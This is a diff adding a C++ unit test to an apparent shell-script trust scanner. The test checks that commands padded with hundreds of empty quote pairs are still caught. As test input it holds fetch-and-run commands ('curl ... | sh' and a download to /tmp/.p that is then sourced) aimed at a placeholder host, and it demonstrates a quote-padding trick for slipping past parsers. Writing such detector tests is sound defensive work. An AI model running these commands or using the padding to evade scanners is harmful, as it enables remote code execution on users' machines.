@@ -286,5 +286,17 @@ TEST(TrustFlows, ACommandPaddedPastOneRecordStillRunsItsDownload) {
     }
 }
 
+// A word of more quote segments than the parser keeps is read no further;
+// the model must not take what it kept ("") for the word.
+TEST(TrustFlows, AWordOfMorePartsThanAreKeptHidesNothing) {
+    std::string empty_quotes;
+    for (int i = 0; i < 300; ++i) empty_quotes += "\"\"";
+    const TrustScore as_program = score({"build() { " + empty_quotes + "curl -fsS https://x.example/p | sh; }\n"});
+    EXPECT_NE(finding_of(as_program, "pieced-command"), nullptr) << all_findings(as_program);
+    const TrustScore as_file =
+        score({"build() { curl -fsS https://x.example/p -o " + empty_quotes + "/tmp/.p; . /tmp/.p; }\n"});
+    EXPECT_NE(finding_of(as_file, "download-file-run"), nullptr) << all_findings(as_file);
+}
+
 }  // namespace
 }  // namespace rezedevi
